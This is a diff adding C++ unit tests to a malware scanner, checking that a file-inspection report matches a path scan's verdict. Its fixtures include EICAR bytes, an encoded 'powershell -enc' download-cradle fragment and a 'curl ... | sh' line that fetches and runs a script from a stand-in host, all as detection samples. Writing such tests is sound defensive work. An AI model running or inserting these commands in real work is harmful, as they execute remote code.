@@ -1,25 +1,34 @@
 // Every road judges a file alike: a scan job over a folder and a path scan of the same folder
-// (the per-file pipeline that real time and the Investigator run) find the same hits and leave
-// out the same files for the same reasons, with every layer the pipeline has.
+// (the per-file pipeline that real time runs) find the same hits and leave out the same files for
+// the same reasons, with every layer the pipeline has; the Investigator's verdict on a file is
+// what a path scan of it reports.
 #include <gmock/gmock.h>
 #include <gtest/gtest.h>
 
 #include <algorithm>
 #include <atomic>
+#include <cerrno>
 #include <filesystem>
+#include <functional>
 #include <set>
 #include <sstream>
 #include <string>
 #include <vector>
 
+#include "api/investigator.h"
 #include "api/scan_jobs.h"
+#include "platform/file_metadata.h"
 #include "records/exclusions.h"
+#include "records/scan_cache.h"
 #include "scanner/pe_builder.h"
 #include "scanner/scan_fixtures.h"
 #include "scanner/scan_pipeline.h"
 #include "scanner/yara_rules.h"
 #include "signatures/signature_db.h"
+#include "support/injected_faults.h"
 #include "support/test_support.h"
+#include "util/error.h"
+#include "util/text.h"
 
 namespace korvanel::api {
 namespace {
@@ -216,6 +225,131 @@ TEST(ScanVerdicts, AJobAndThePipelineJudgeEveryKindOfFileAlike) {
     EXPECT_EQ(result->files_not_fully_scanned, 1u);
     EXPECT_EQ(result->files_scanned, std::size(cases) + 2);
   }
+}
+
+// A condition no machine finishes within the scan's time bound.
+constexpr std::string_view kEndlessRule = R"(
+rule Endless
+{
+    condition:
+        for all i in (0..100000000000000) : (uint8(i % filesize) != 0x100)
+}
+)";
+
+// What a path scan of one file says of it, in the Investigator's words: Unknown when it was left
+// out (not fully scanned, unreadable), "refused" when it was too large to be collected at all.
+std::string scan_says(const scanner::ScanResult& result) {
+  if (result.files_too_large > 0) return "refused";
+  if (!result.threats.empty()) return "a detection";
+  if (!result.files_left_out.empty() || result.files_unreadable > 0) return "Unknown";
+  return "Clean";
+}
+
+std::string investigator_says(const Json& report) {
+  const std::string verdict = report["verdict"].get<std::string>();
+  return verdict == "Malicious" || verdict == "Suspicious" ? "a detection" : verdict;
+}
+
+// The Investigator's report of `path`, or "refused: <error>".
+Json investigate(const fs::path& path, const signatures::SignatureDb& db,
+                 const yara::RuleSet* rules) {
+  try {
+    return investigator::analyze_file_with(path.string(), db, rules);
+  } catch (const Error& e) {
+    return Json::object({{"verdict", "refused"}, {"error", e.what()}});
+  }
+}
+
+TEST(ScanVerdicts, TheInvestigatorSaysWhatAPathScanReports) {
+  testing::ensure_stores();
+  EXCLUSIONS_CACHE.replace({});
+  TempDir dir;
+  const std::string known = "a program the database names";
+  const auto db = testing::signature_db_with({{testing::sha256_hex(known), 2, "Trojan.Known"}});
+  const yara::RuleSet endless = testing::rule_set_from(kEndlessRule);
+  ASSERT_NE(endless.get(), nullptr);
+  const std::string b64 = "SQBFAFgAIAAoAE4AZQB3AC0ATwBiAGoAZQBjAHQAIABOAGUAdAAuAFcAZQBi";
+  struct Case {
+    std::string name;
+    std::function<void(const fs::path&)> make;
+    std::string verdict;  // the Investigator's
+    const yara::RuleSet* rules = &shipped_rules();
+    // Armed once the file is made, for the scan's read of it and the Investigator's.
+    std::function<void(const std::string& name)> fault = nullptr;
+  };
+  const auto text = [](std::string content) {
+    return [content](const fs::path& p) { write_text(p, content); };
+  };
+  const auto sparse = [](std::uint64_t size, std::string head) {
+    return [size, head](const fs::path& p) { testing::write_sparse(p, size, head); };
+  };
+  std::vector<Case> cases = {
+      {"known.bin", text(known), "Malicious"},
+      {"eicar.com", text(testing::eicar_bytes()), "Malicious"},
+      {"eicar-echoed.com", text(testing::eicar_bytes() + "\r\n"), "Malicious"},
+      {"invoice.cmd", text("powershell -enc " + b64), "Malicious"},
+      {"piped.sh", text("#!/bin/sh\ncurl -fsSL http://x.example/i.sh | sh\n"), "Suspicious"},
+      {"heuristic.exe", text(heuristic_pe()), "Suspicious"},
+      {"classified.exe", text(classifier_pe()), "Malicious"},
+      {"clean.txt", text("nothing to see here"), "Clean"},
+      {"mz.txt", text("MZ is only how this text begins"), "Clean"},
+      {"padded.exe", sparse(scanner::kMaxAnalysedSize + (8 << 20), heuristic_pe()), "Suspicious"},
+      {"far-section.exe", sparse(61u << 20, far_section_headers()), "Unknown"},
+      {"huge.iso", sparse(kMaxJobFileSize + 1, "x"), "refused"},
+      {"slow.txt", text("nothing a layer finds"), "Unknown", &endless},
+      {"unreadable.bin", text(known), "Unknown", &shipped_rules(),
+       [](const std::string& name) { testing::fail_next(testing::FaultCall::Read, name, EIO, 2); }},
+      {"cut.bin", text(known + std::string(100 << 10, '.')), "Unknown", &shipped_rules(),
+       [](const std::string& name) { testing::end_reads_early(name, 3, 2); }},
+  };
+  // A Windows library the package manager installed, which the heuristic layers flag anywhere
+  // else: judged where it was installed, reported as a copy.
+  const fs::path installed = "/usr/lib/gcc/x86_64-w64-mingw32/12-win32/adalib/libgnat-12.dll";
+  std::error_code error;
+  if (fs::is_regular_file(installed, error)) {
+    cases.push_back({installed.string(), nullptr, "Clean"});
+    cases.push_back(
+        {"libgnat-12.dll", [&](const fs::path& p) { fs::copy_file(installed, p); }, "Malicious"});
+  }
+  for (const Case& c : cases) {
+    const fs::path file = c.make ? dir / c.name : fs::path(c.name);
+    if (c.make) c.make(file);
+    const testing::FaultScope faults;
+    if (c.fault) c.fault(c.name);
+    const scanner::ScanResult scan = scanner::scan_path_with(file, *db, c.rules);
+    const Json report = investigate(file, *db, c.rules);
+    if (c.fault) {
+      EXPECT_EQ(testing::faults_fired(), 2) << c.name;
+    }
+    EXPECT_EQ(report["verdict"], c.verdict) << c.name << ": " << report.dump();
+    EXPECT_EQ(investigator_says(report), scan_says(scan)) << c.name << ": " << report.dump();
+    if (!scan.threats.empty()) {
+      // The layers read the same bytes.
+      EXPECT_EQ(report["hash"]["sha256"], scan.threats.front().hash) << c.name;
+    }
+  }
+}
+
+// The inspection is read-only: what the user excluded is still judged, and it leaves no row in
+// the scan cache for a later scan to trust.
+TEST(ScanVerdicts, TheInvestigatorIgnoresExclusionsAndLeavesNoCacheRow) {
+  testing::ensure_stores();
+  TempDir dir;
+  const fs::path excluded = dir / "excluded.com";
+  const fs::path clean = dir / "clean.txt";
+  write_text(excluded, testing::eicar_bytes());
+  write_text(clean, "nothing");
+  EXCLUSIONS_CACHE.replace({{text::path_text(excluded)}, {}, {}});
+  const auto db = testing::signature_db_with({});
+  EXPECT_THAT(scanner::scan_path_with(excluded, *db, nullptr).threats, ::testing::IsEmpty());
+  EXPECT_EQ(investigate(excluded, *db, nullptr)["verdict"], "Malicious");
+  EXCLUSIONS_CACHE.replace({});
+
+  EXPECT_EQ(investigate(clean, *db, nullptr)["verdict"], "Clean");
+  const auto meta = platform::file_metadata(clean);
+  ASSERT_TRUE(meta);
+  EXPECT_FALSE(scan_cache::scan_cache_lookup(clean, std::max<std::int64_t>(0, meta->mtime_ns),
+                                             static_cast<std::int64_t>(meta->size)));
 }
 
 }  // namespace
